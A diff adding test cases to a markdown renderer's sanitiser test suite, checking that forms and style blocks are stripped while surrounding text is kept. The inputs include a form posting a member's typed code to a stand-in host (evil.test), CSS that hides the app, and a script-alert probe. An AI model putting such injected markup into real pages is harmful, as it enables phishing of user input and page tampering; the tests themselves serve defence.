@@ -181,6 +181,24 @@ describe('renderMarkdown', () => {
     });
   });
 
+  describe('forms and styles', () => {
+    it.each([
+      [
+        'a form, which could post what the member types anywhere',
+        'Your code: <form action="https://evil.test/" method="post"><input name="code"><button>Send</button></form> thanks',
+      ],
+      ['a style block', 'Before <style>ion-app { display: none }</style> after'],
+      ['an unclosed style block', 'Before\n\n<style>\n\nion-app { display: none }'],
+    ])('drops %s, keeping the text around it', (_, text) => {
+      for (const limit of [undefined, 1000]) {
+        const element = render(text, limit);
+
+        expect(element.querySelector('form, style')).toBeNull();
+        expect(element.textContent).toMatch(/^(Your code|Before)/);
+      }
+    });
+  });
+
   describe('hostile input', () => {
     it.each([
       ['a script element', '<script>alert(1)</script>hi'],
